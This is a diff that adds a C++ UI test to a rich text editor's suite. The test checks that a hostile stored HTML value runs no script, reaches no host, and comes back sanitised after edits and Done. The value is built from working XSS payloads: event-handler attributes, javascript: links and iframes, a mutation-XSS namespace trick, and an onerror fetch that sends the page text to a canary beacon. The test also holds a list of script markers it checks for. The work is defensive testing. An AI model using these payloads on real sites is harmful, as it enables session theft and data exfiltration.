@@ -29,6 +29,8 @@
 #include "UIKit/UITextView.h"
 #include "UIKit/UIViewController.h"
 
+#include <nlohmann/json.hpp>
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
@@ -303,6 +305,81 @@ TEST_F(RichTextEditorPageTest, InsertedHtmlIsTheSanitisersAnswer) {
     EXPECT_EQ(now.find("onerror"), std::string::npos) << now;
     EXPECT_NE(now.find("one"), std::string::npos) << now;
     EXPECT_TRUE(browser().canaryHits().empty());
+}
+
+// A hostile stored value opened in the editor runs nothing and reaches no
+// host; neither an edit nor Done brings a script back into the field, and
+// nothing but the editor's signal navigates the page.
+TEST_F(RichTextEditorPageTest, AHostileValueRunsNothingInTheEditorAndComesBackPurified) {
+    webtest::CanaryServer server;
+    const std::string beacon = server.url("beacon");
+    const std::string hostile =
+        "<p id=\"keep\">Pump four</p>"
+        "<img src=x onerror=\"canary('img')\">"
+        "<svg onload=\"canary('svg')\"><circle r=5 /></svg>"
+        "<details open ontoggle=\"canary('details')\">d</details>"
+        "<input autofocus onfocus=\"canary('focus')\">"
+        "<iframe src=\"javascript:parent.canary('frame')\"></iframe>"
+        "<iframe src=\"" +
+        server.url("frame") +
+        "\"></iframe>"
+        "<form><math><mtext></form><form><mglyph><style></math><img src onerror=\"canary('ns')\">"
+        "<img src=x onerror=\"fetch('" +
+        beacon +
+        "?'+document.body.innerText)\">"
+        "<a id=\"away\" href=\"javascript:canary('link')\">away</a>";
+    auto root = std::make_shared<UIKit::UIViewController>();
+    UIKit::TestDriver driver(root);
+    RIRavaRodidirov::RichTextEditorProperties properties;
+    properties.tools = {RIRavaRodidirov::RichTextTool::bold};
+    auto screen = UIKit::UIViewController::make<plexora::RichTextEditorViewController>(hostile, properties);
+    auto receiver = std::make_shared<HtmlReceiver>();
+    screen->delegate = receiver;
+    root->present(UIKit::UIViewController::make<plexora::ParentNavigationController>(screen), false);
+    driver.advance(1);
+    auto& editor_ = *screen->editor();
+    ASSERT_TRUE(testsupport::waitFor([&] { return editor_.isEditorLoaded(); }));
+
+    // Edit: a typed link of a script address, then tapping every link as a person would.
+    std::optional<std::string> shown;
+    editor_.webView()->evaluateJavaScript(
+        "var kept = document.getElementById('keep') ? document.getElementById('keep').textContent : 'gone';"
+        "RE.editor.focus();RE.insertLink('javascript:canary(\\'typed\\')','','typed');kept",
+        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
+            shown = r ? r->stringValue().value_or("?") : "error";
+        });
+    ASSERT_TRUE(testsupport::waitFor([&] { return shown.has_value(); }));
+    EXPECT_EQ(*shown, "Pump four") << "the harmless part stays";
+    std::optional<std::string> boxes;
+    editor_.webView()->evaluateJavaScript(
+        "JSON.stringify(Array.prototype.map.call(document.querySelectorAll('a'), function (a) {"
+        " var r = a.getBoundingClientRect(); return [r.left + 2, r.top + 2]; }))",
+        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
+            boxes = r ? r->stringValue().value_or("") : "";
+        });
+    ASSERT_TRUE(testsupport::waitFor([&] { return boxes.has_value(); }));
+    const auto points = nlohmann::json::parse(*boxes, nullptr, false);
+    ASSERT_TRUE(points.is_array() && !points.empty()) << *boxes;
+    for (const auto& point : points) editor_.webView()->tap({point[0].get<double>(), point[1].get<double>()});
+    // A navigation the page asks for itself never loads: the server hears nothing.
+    bool asked = false;
+    editor_.webView()->evaluateJavaScript(
+        "location.href = " + nlohmann::json(server.url("away")).dump() + ";1", [&](auto) { asked = true; });
+    ASSERT_TRUE(testsupport::waitFor([&] { return asked; }));
+
+    ASSERT_TRUE(driver.tapBarButton("Done"));
+    ASSERT_TRUE(testsupport::waitFor([&] { return !receiver->received.empty(); }));
+    const std::string stored = receiver->received.front();
+    for (const char* trace : {"onerror", "onload", "ontoggle", "onfocus", "javascript:", "<script", "canary"})
+        EXPECT_EQ(stored.find(trace), std::string::npos) << trace << " in " << stored;
+    EXPECT_NE(stored.find("Pump four"), std::string::npos) << stored;
+    EXPECT_TRUE(testsupport::waitFor([&] { return browser().pendingAudits() == 0; }));
+    EXPECT_TRUE(browser().canaryHits().empty()) << browser().canaryHits().front();
+    // The page's own script comes from the bundle; nothing else is compiled.
+    for (const auto& script : browser().foreignScripts())
+        EXPECT_TRUE(script.url.ends_with("/rich_editor.js"))
+            << script.url << ": " << script.source.substr(0, 80);
+    EXPECT_EQ(server.hits(), 0) << server.paths().front();
 }
 
 }  // namespace richtextpage
